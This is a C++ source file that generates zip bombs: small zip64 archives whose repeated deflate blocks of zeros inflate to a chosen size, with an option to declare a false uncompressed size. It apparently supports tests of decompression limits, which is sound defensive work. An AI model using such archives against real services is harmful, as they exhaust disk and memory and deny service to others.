#include "zip_bomb.h"

#include <zlib.h>

#include <stdexcept>
#include <vector>

namespace {

constexpr std::uint64_t kChunk = std::uint64_t{1} << 20;

void Put(std::string& out, std::uint64_t value, int bytes)
{
    for (int i = 0; i < bytes; ++i)
        out += static_cast<char>((value >> (8 * i)) & 0xFF);
}

// One MiB of zeros as deflate blocks that stand alone (a full flush resets
// the window), so they may be repeated; and the closing final block.
void DeflateChunk(std::string& chunk, std::string& tail)
{
    z_stream stream{};
    if (deflateInit2(&stream, 9, Z_DEFLATED, -MAX_WBITS, 9, Z_DEFAULT_STRATEGY) != Z_OK)
        throw std::runtime_error("deflateInit2");
    std::vector<unsigned char> zeros(kChunk, 0);
    std::vector<unsigned char> out(kChunk);
    stream.next_in = zeros.data();
    stream.avail_in = static_cast<uInt>(zeros.size());
    stream.next_out = out.data();
    stream.avail_out = static_cast<uInt>(out.size());
    if (deflate(&stream, Z_FULL_FLUSH) != Z_OK || stream.avail_in != 0)
        throw std::runtime_error("deflate");
    chunk.assign(reinterpret_cast<char*>(out.data()), out.size() - stream.avail_out);
    stream.next_out = out.data();
    stream.avail_out = static_cast<uInt>(out.size());
    if (deflate(&stream, Z_FINISH) != Z_STREAM_END)
        throw std::runtime_error("deflate finish");
    tail.assign(reinterpret_cast<char*>(out.data()), out.size() - stream.avail_out);
    deflateEnd(&stream);
}

}  // namespace

std::string ZipBomb(const std::string& name, std::uint64_t inflatedBytes,
                    std::uint64_t declaredBytes)
{
    const std::uint64_t declared = declaredBytes ? declaredBytes : inflatedBytes;
    std::string chunk, tail;
    DeflateChunk(chunk, tail);
    const std::uint64_t chunks = inflatedBytes / kChunk;
    const std::vector<unsigned char> zeros(kChunk, 0);
    const uLong chunkCrc = crc32(0, zeros.data(), static_cast<uInt>(kChunk));
    uLong crc = crc32(0, nullptr, 0);
    for (std::uint64_t i = 0; i < declared / kChunk; ++i)
        crc = crc32_combine(crc, chunkCrc, static_cast<z_off_t>(kChunk));
    const std::uint64_t compressed = chunks * chunk.size() + tail.size();

    std::string zip;
    Put(zip, 0x04034b50, 4);
    Put(zip, 45, 2);       // version needed: zip64
    Put(zip, 0x0008, 2);   // sizes in a data descriptor after the data
    Put(zip, 8, 2);        // deflated
    Put(zip, 0, 4);        // time and date
    Put(zip, 0, 4);        // CRC, compressed and uncompressed size: not known yet
    Put(zip, 0, 4);
    Put(zip, 0, 4);
    Put(zip, name.size(), 2);
    Put(zip, 0, 2);
    zip += name;
    zip.reserve(zip.size() + compressed + 200);
    for (std::uint64_t i = 0; i < chunks; ++i)
        zip += chunk;
    zip += tail;
    Put(zip, 0x08074b50, 4);  // zip64 data descriptor
    Put(zip, crc, 4);
    Put(zip, compressed, 8);
    Put(zip, declared, 8);

    const std::uint64_t directory = zip.size();
    Put(zip, 0x02014b50, 4);
    Put(zip, 45, 2);  // made by: DOS attributes
    Put(zip, 45, 2);
    Put(zip, 0x0008, 2);
    Put(zip, 8, 2);
    Put(zip, 0, 4);
    Put(zip, crc, 4);
    Put(zip, 0xFFFFFFFF, 4);  // both sizes in the zip64 field
    Put(zip, 0xFFFFFFFF, 4);
    Put(zip, name.size(), 2);
    Put(zip, 20, 2);
    Put(zip, 0, 2);  // comment
    Put(zip, 0, 2);  // disk
    Put(zip, 0, 2);  // internal attributes
    Put(zip, 0x20, 4);
    Put(zip, 0, 4);  // local header offset
    zip += name;
    Put(zip, 0x0001, 2);
    Put(zip, 16, 2);
    Put(zip, declared, 8);
    Put(zip, compressed, 8);
    const std::uint64_t directorySize = zip.size() - directory;

    Put(zip, 0x06054b50, 4);
    Put(zip, 0, 2);
    Put(zip, 0, 2);
    Put(zip, 1, 2);
    Put(zip, 1, 2);
    Put(zip, directorySize, 4);
    Put(zip, directory, 4);
    Put(zip, 0, 2);
    return zip;
}
